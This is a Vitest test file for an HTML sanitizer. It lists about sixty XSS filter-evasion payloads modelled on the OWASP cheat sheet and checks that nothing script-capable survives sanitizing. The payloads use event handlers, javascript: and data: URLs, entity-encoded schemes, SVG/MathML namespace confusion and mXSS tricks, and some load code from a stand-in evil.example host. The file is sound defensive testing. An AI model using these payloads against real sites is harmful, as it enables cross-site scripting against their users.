import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize';
import { isScriptCapable } from './script-check';

// Filter-evasion cases after the OWASP XSS cheat sheet, each a way past a naive sanitizer.
const OWASP_CASES: ReadonlyArray<readonly [name: string, payload: string]> = [
  ['plain script', '<script>alert(1)</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['mixed-case script', '<ScRiPt>alert(1)</sCrIpT>'],
  ['script split by a nested tag', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror without quotes or spaces', '<img/src="x"/onerror=alert(1)>'],
  ['img onerror in capitals', '<IMG SRC=x ONERROR="alert(1)">'],
  ['img onerror after a newline', '<img src=x\nonerror=alert(1)>'],
  ['img onerror after a tab', '<img\tsrc=x\tonerror=alert(1)>'],
  ['img onerror with backtick value', '<img src=x onerror=`alert(1)`>'],
  ['img with a scheme-like src and onerror', '<img src=x:alert(1) onerror=eval(src)>'],
  ['img src javascript', '<img src="javascript:alert(1)">'],
  [
    'img src with entity-encoded javascript',
    '<img src="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">',
  ],
  ['img onload with null byte', '<img src=x o\u0000nerror=alert(1) onload=alert(2)>'],
  ['null byte inside script tag', '<scri\u0000pt>alert(1)</script><img src=x onerror=alert(1)>'],
  ['anchor javascript href', '<a href="javascript:alert(1)">x</a>'],
  ['anchor javascript href in capitals', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['anchor href with tab in scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['anchor href with newline in scheme', '<a href="jav&#x0A;ascript:alert(1)">x</a>'],
  [
    'anchor href with leading spaces and control chars',
    '<a href=" &#14;  javascript:alert(1)">x</a>',
  ],
  [
    'anchor href fully entity-encoded',
    '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  ],
  [
    'anchor href with padded decimal entities',
    '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>',
  ],
  ['anchor vbscript href', '<a href="vbscript:msgbox(1)">x</a>'],
  [
    'anchor data:text/html href',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  ],
  ['anchor onclick', '<a href="https://example.com" onclick="alert(1)">x</a>'],
  ['svg onload', '<svg onload=alert(1)>'],
  ['svg with nested script', '<svg><script>alert(1)</script></svg>'],
  [
    'svg anchor with xlink javascript',
    '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
  ],
  [
    'svg animate rewriting href',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>',
  ],
  [
    'svg set rewriting href',
    '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text y="20">x</text></a></svg>',
  ],
  [
    'svg foreignObject with script',
    '<svg><foreignObject><script>alert(1)</script></foreignObject></svg>',
  ],
  ['math href javascript', '<math href="javascript:alert(1)">x</math>'],
  [
    'math mtext namespace confusion',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  ],
  [
    'math style namespace confusion',
    '<math><mi><style><img src=x onerror=alert(1)></style></mi></math>',
  ],
  ['svg noscript mXSS', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['iframe src javascript', '<iframe src="javascript:alert(1)"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['meta refresh to javascript', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  [
    'meta refresh to data',
    '<meta http-equiv="refresh" content="0;url=data:text/html,<script>alert(1)</script>">',
  ],
  ['style import', '<style>@import "https://evil.example/x.css";</style>'],
  ['style restyling the app', '<style>body{display:none}</style>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['base href', '<base href="javascript:alert(1)//">'],
  ['form action javascript', '<form action="javascript:alert(1)"><input type="submit"></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['object data', '<object data="javascript:alert(1)"></object>'],
  ['object data html', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
  ['embed src', '<embed src="https://evil.example/x.swf">'],
  ['input onfocus autofocus', '<input onfocus=alert(1) autofocus>'],
  ['details ontoggle', '<details open ontoggle=alert(1)>'],
  ['body onload', '<body onload=alert(1)>'],
  ['video source onerror', '<video><source onerror="alert(1)"></video>'],
  ['audio src onerror', '<audio src=x onerror=alert(1)>'],
  ['marquee onstart', '<marquee onstart=alert(1)>x</marquee>'],
  ['div onmouseover', '<div onmouseover="alert(1)">x</div>'],
  [
    'table background javascript',
    '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  ],
  ['style attribute expression', '<div style="width: expression(alert(1))">x</div>'],
  [
    'style attribute with javascript url',
    '<div style="background:url(javascript:alert(1))">x</div>',
  ],
  ['template holding script', '<template><script>alert(1)</script></template>'],
  ['comment breakout', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['unclosed attribute trick', '<img """><script>alert(1)</script>">'],
  ['frameset onload', '<frameset onload=alert(1)>'],
];

describe('OWASP filter-evasion cases', () => {
  it.each(OWASP_CASES)('%s: nothing script-capable is left', (_name, payload) => {
    const clean = sanitizeHtml(payload);
    expect(isScriptCapable(clean)).toEqual([]);
    expect(isScriptCapable(sanitizeHtml(payload, { images: false }))).toEqual([]);
  });

  // Keeps the table honest: a payload the checker cannot see would prove nothing above. The three
  // left are inert once parsed as a fragment, which is how the rich-text view inserts markup.
  it('the checker sees the danger in the raw payloads', () => {
    const unflagged = OWASP_CASES.filter(([, payload]) => isScriptCapable(payload).length === 0);
    expect(unflagged.map(([name]) => name)).toEqual([
      'script split by a nested tag',
      'body onload',
      'frameset onload',
    ]);
  });
});
